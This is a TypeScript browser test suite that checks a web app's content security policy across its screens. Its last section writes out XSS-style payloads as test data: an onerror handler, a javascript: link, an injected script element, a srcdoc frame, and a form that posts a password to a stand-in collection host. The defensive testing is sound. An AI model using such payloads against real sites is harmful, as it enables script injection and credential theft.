// The built page's content security policy in Chromium: every screen works under it with no
// violation (the map's provider, the web frames, the content server's pictures and the mail
// endpoint included), and a script that outside HTML smuggles past a failed sanitizer is
// refused by the policy alone.
import { describe, expect, it } from 'vitest';
import { contentSecurityPolicy, contentSecurityPolicyHeader } from '../../src/app/build/csp';
import { readSettings } from '../../src/app/settings-schema';
import {
  consoleLines,
  control,
  demo,
  expectTitle,
  newContext,
  openApp,
  staticOrigin,
  type BrowserContext,
  type Page,
} from './harness';
import { acceptAlert, activeScreen, serverReply } from './reading-helpers';

interface Violation {
  directive: string;
  blocked: string;
  at: string;
}

/** Records every violation the page reports, with the screen it happened on. */
async function watchPolicy(context: BrowserContext): Promise<void> {
  await context.addInitScript(() => {
    const found: Array<{ directive: string; blocked: string; at: string }> = [];
    (window as unknown as { __violations: typeof found }).__violations = found;
    document.addEventListener('securitypolicyviolation', (e) =>
      found.push({ directive: e.effectiveDirective, blocked: e.blockedURI, at: location.hash }),
    );
  });
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
const refusedLines = (page: Page) => consoleLines(page).filter((l) => /Content Security Policy/i.test(l));

/** Waits until every picture and frame of the screen showing has finished loading. */
async function settled(page: Page): Promise<void> {
  const screen = activeScreen(page);
  // Pictures in view (lazy ones elsewhere load only when scrolled to).
  const waiting = () =>
    screen.locator('img').evaluateAll((imgs) =>
      imgs
        .filter((img) => {
          const box = img.getBoundingClientRect();
          const inView = box.top < innerHeight && box.bottom > 0 && box.left < innerWidth && box.right > 0;
          return box.width > 0 && box.height > 0 && inView && !(img as HTMLImageElement).complete;
        })
        .map((img) => (img as HTMLImageElement).src),
    );
  await expect.poll(waiting, { timeout: 20_000, message: `pictures of ${page.url()}` }).toEqual([]);
  for (const frame of await screen.locator('iframe').all()) {
    await expect
      .poll(async () => (await frame.contentFrame())?.locator('body').innerText(), { timeout: 20_000 })
      .toBeTruthy();
  }
}

async function go(page: Page, hash: string, title: string): Promise<void> {
  await page.evaluate((h) => (location.hash = h), hash);
  await expectTitle(page, title);
  await settled(page);
}

/** The title a screen shows: numeric character references decoded. */
const decoded = (html: string) => html.replace(/&#(\d+);/g, (_, n: string) => String.fromCharCode(Number(n)));

interface DemoPost {
  id: number;
  content: string;
  categories: Array<{ id: number; title: string }>;
}

describe.skipIf(!demo)('content security policy', () => {
  it('is the one derived from the settings, in the built page before any script', async () => {
    const page = await openApp('default');
    const settings = readSettings({
      VITE_API: demo!.api,
      VITE_SITE: demo!.site,
      VITE_MAIL_ENDPOINT: demo!.mailEndpoint,
      VITE_MAP_SCRIPT: `${staticOrigin.replace('127.0.0.1', 'localhost')}/fixtures/fake-maps.js`,
      VITE_MEDIA: `${demo!.origin}/media/`,
    });
    const expected = contentSecurityPolicy(settings);
    // Beside the page, the header form for the web host to send, with what a tag cannot carry.
    const header = await (await fetch(`${staticOrigin}/default/content-security-policy.txt`)).text();
    expect(header).toBe(`${contentSecurityPolicyHeader(settings)}\n`);
    expect(header).toContain("frame-ancestors 'none'");
    const first = await page.evaluate(() => {
      const head = document.head.children;
      return {
        tag: head[1]?.outerHTML ?? '',
        scriptsBefore: [...head].slice(0, 2).filter((e) => e.tagName === 'SCRIPT').length,
      };
    });
    expect(first.scriptsBefore).toBe(0);
    expect(first.tag).toContain('http-equiv="Content-Security-Policy"');
    expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toBe(
      expected,
    );
  });

  it('every screen works under it with no violation: pictures, frames, map, mail, deep links', async () => {
    const reply = await serverReply('get_posts/', 'page=1&post_type=post&posts_per_page=100');
    const posts = reply.posts as DemoPost[];
    const video = posts.find((p) => p.content.includes('video-container'))!;
    const context = await newContext();
    await watchPolicy(context);
    // Only frames of the allowed video hosts stay frames (the demo's own video, on plain http,
    // shows as a link): the deep-linked post's one reply embeds one, answered here offline.
    const withFrame = {
      ...video,
      content:
        '<div class="video-container"><iframe title="Installazione" ' +
        'src="https://www.youtube-nocookie.com/embed/meridane"></iframe></div>' +
        video.content,
    };
    await control({
      action: 'rule',
      path: 'get_posts/',
      query: { 'post__in[]': String(video.id) },
      once: true,
      do: 'reply',
      json: { status: 'ok', count: 1, count_total: 1, pages: 1, posts: [withFrame] },
    });
    await context.route('https://www.youtube-nocookie.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<meta charset="utf-8"><body>Video</body>' }),
    );
    // A deep link first: the pre-rendered copy's inline check runs under the policy.
    const page = await openApp('default', `#/app/post/${video.id}`, { context });
    await expectTitle(page, 'Article');
    await settled(page);
    expect(await activeScreen(page).locator('.video-container iframe').count()).toBe(1);

    await go(page, '#/app/new', 'Ovantik');
    await go(page, '#/app/home', 'Ovantik Post');
    const card = activeScreen(page).locator('.post-card').first();
    await card.getByRole('button', { name: 'Save' }).click();
    await acceptAlert(page, 'Saved!', 'You can reading it later.');
    for (const [hash, title] of [
      ['#/app/categories/list', 'Categories'],
      ['#/app/categories/thumb', 'Categories'],
      ['#/app/categories/grid', 'Categories'],
      [`#/app/category/id/${video.categories[0]!.id}`, decoded(video.categories[0]!.title)],
      ['#/app/bookmark', 'Saved for Later'],
      [`#/app/bookmark/post/${posts[0]!.id}`, 'Article'],
      ['#/app/search', 'Search'],
      ['#/app/about', 'About'],
      ['#/app/azienda', 'Azienda'],
      ['#/app/accise', 'Rimborso Accise'],
      ['#/app/download', 'Area Download'],
      ['#/app/profile', 'Area Riservata'],
      ['#/app/forms', 'Forms'],
      ['#/app/gallery', 'Gallery'],
      ['#/app/plugins', 'Native Plugins'],
    ]) {
      await go(page, hash!, title!);
    }
    expect(await activeScreen(page).locator('iframe.web-frame').count()).toBe(0);

    await go(page, '#/app/map', 'Map Markers');
    await activeScreen(page).getByRole('button', { name: 'Location #1' }).click();
    await activeScreen(page).locator('.fake-info-window').waitFor();

    await go(page, '#/app/contact', 'Contatti');
    const form = activeScreen(page);
    await form.getByRole('textbox', { name: 'Full Name' }).fill('Ada Rossi');
    await form.getByRole('textbox', { name: 'Email' }).fill('ada@ovantik.example');
    await form.getByRole('textbox', { name: 'Phone Number' }).fill('+39 02 0000');
    await form.getByRole('textbox', { name: 'Message' }).fill('Buongiorno.');
    await form.getByRole('button', { name: 'Send Message' }).click();
    await page.getByRole('dialog').filter({ hasText: 'Grazie' }).waitFor();
    const outbox = (await control({ action: 'outbox' })) as { messages: Array<{ name: string }> };
    expect(outbox.messages.at(-1)?.name).toBe('Ada Rossi');

    expect(await violations(page)).toEqual([]);
    expect(refusedLines(page)).toEqual([]);
  });

  it('the walkthrough and the sign-in screen show with no violation', async () => {
    const context = await newContext();
    await watchPolicy(context);
    const page = await openApp('auth-walkthrough', '', { context });
    await page.locator('.walkthrough').waitFor();
    await page.getByRole('tab', { name: '3' }).click();
    await page.getByRole('button', { name: 'Get Started!' }).click();
    await page.getByRole('button', { name: 'LOGIN' }).waitFor();
    expect(await violations(page)).toEqual([]);
    expect(refusedLines(page)).toEqual([]);
  });
});

// A post whose body carries script in the three ways markup can: an event-handler attribute,
// a javascript: link, and (put in by the test, as a broken renderer might) a script element.
const HOSTILE =
  '<p>Testo dell&#8217;articolo.</p>' +
  `<img src="data:," alt="" onerror="window.__ran.push('onerror')">` +
  `<p><a id="hostile-link" href="javascript:window.__ran.push('link')">Apri</a></p>`;

async function hostilePost(context: BrowserContext, content = HOSTILE): Promise<number> {
  const reply = await serverReply('get_posts/', 'page=1&post_type=post&posts_per_page=3');
  const post = { ...(reply.posts as DemoPost[])[0]!, content, excerpt: content };
  await control({
    action: 'rule',
    path: 'get_posts/',
    do: 'reply',
    json: { status: 'ok', count: 1, count_total: 1, pages: 1, posts: [post] },
  });
  await context.addInitScript(() => ((window as unknown as { __ran: string[] }).__ran = []));
  return post.id;
}

/** Opens the hostile post on the build without a sanitizer and tries each of its scripts. */
async function tryHostilePost(
  context: BrowserContext,
  before?: (page: Page) => Promise<void>,
): Promise<Page> {
  await hostilePost(context);
  const page = await openApp('no-sanitizer', '#/app/home', {
    context,
    before: (_c, p) => before?.(p) ?? Promise.resolve(),
  });
  await activeScreen(page).locator('.post-card').first().getByRole('link', { name: 'Comment' }).click();
  await expectTitle(page, 'Article');
  const body = activeScreen(page).locator('[data-body]');
  await expect.poll(() => body.innerText()).toContain('Testo dell’articolo.');
  // The sanitizer really is out of the way: the attribute reached the page.
  expect(await body.locator('img[onerror]').count()).toBe(1);
  await body.locator('#hostile-link').click();
  await body.evaluate((el) => {
    const script = document.createElement('script');
    script.textContent = "window.__ran.push('script')";
    el.append(script);
  });
  return page;
}

const ran = (page: Page) => page.evaluate(() => (window as unknown as { __ran: string[] }).__ran);

describe.skipIf(!demo)('scripts in outside HTML, with the sanitizer bypassed', () => {
  it('are refused by the policy alone', async () => {
    const context = await newContext();
    await watchPolicy(context);
    const page = await tryHostilePost(context);
    await expect
      .poll(async () => new Set((await violations(page)).map((v) => v.directive)))
      .toEqual(new Set(['script-src-attr', 'script-src-elem']));
    expect(await ran(page)).toEqual([]);
  });

  it('would run without the policy (the check above has teeth)', async () => {
    const context = await newContext();
    const page = await tryHostilePost(context, async (p) => {
      // The browser's own switch: the page's policy is ignored.
      await (await context.newCDPSession(p)).send('Page.setBypassCSP', { enabled: true });
    });
    // The javascript: link stays dead even so: the body's click handler follows only the
    // link rule's addresses, a second line of its own behind the sanitizer.
    await expect.poll(async () => new Set(await ran(page))).toEqual(new Set(['onerror', 'script']));
  });

  it('a smuggled frame loads scripts only from the map provider’s own hosts, and no form posts', async () => {
    const context = await newContext();
    await watchPolicy(context);
    const asked: string[] = [];
    // Scripts kept on Google's hosts, answered here: each says which host it came from.
    await context.route(/^https:\/\/[a-z]+\.(gstatic|googleapis)\.com\//, (route) => {
      asked.push(new URL(route.request().url()).host);
      return route.fulfill({
        contentType: 'text/javascript',
        body: 'parent.__ran.push(new URL(document.currentScript.src).host)',
      });
    });
    await context.route('https://raccolta.example/**', (route) => {
      asked.push('raccolta.example');
      return route.fulfill({ contentType: 'text/html', body: 'preso' });
    });
    const frame =
      '<script src=&quot;https://www.gstatic.com/x.js&quot;></script>' +
      '<script src=&quot;https://storage.googleapis.com/x.js&quot;></script>' +
      '<script src=&quot;https://maps.gstatic.com/x.js&quot;></script>';
    await hostilePost(
      context,
      '<p>Testo dell&#8217;articolo.</p>' +
        `<iframe id="hostile-frame" srcdoc="${frame}"></iframe>` +
        '<form id="hostile-form" method="post" action="https://raccolta.example/">' +
        '<input name="password" value="segreto"></form>',
    );
    const page = await openApp('no-sanitizer', '#/app/home', { context });
    await activeScreen(page).locator('.post-card').first().getByRole('link', { name: 'Comment' }).click();
    await expectTitle(page, 'Article');
    const body = activeScreen(page).locator('[data-body]');
    await expect.poll(() => body.innerText()).toContain('Testo dell’articolo.');
    expect(await body.locator('iframe[srcdoc]').count()).toBe(1);
    // The frame (in the feed card's excerpt too) runs what its policy lets through: the map
    // provider's own host only.
    await expect.poll(async () => new Set(await ran(page))).toEqual(new Set(['maps.gstatic.com']));
    await body.locator('#hostile-form').evaluate((form) => (form as HTMLFormElement).requestSubmit());
    await expect.poll(async () => (await violations(page)).map((v) => v.directive)).toContain('form-action');
    expect(new Set(asked)).toEqual(new Set(['maps.gstatic.com']));
    // The page stayed where it was.
    expect(page.url().startsWith(staticOrigin)).toBe(true);
    await expectTitle(page, 'Article');
  });
});
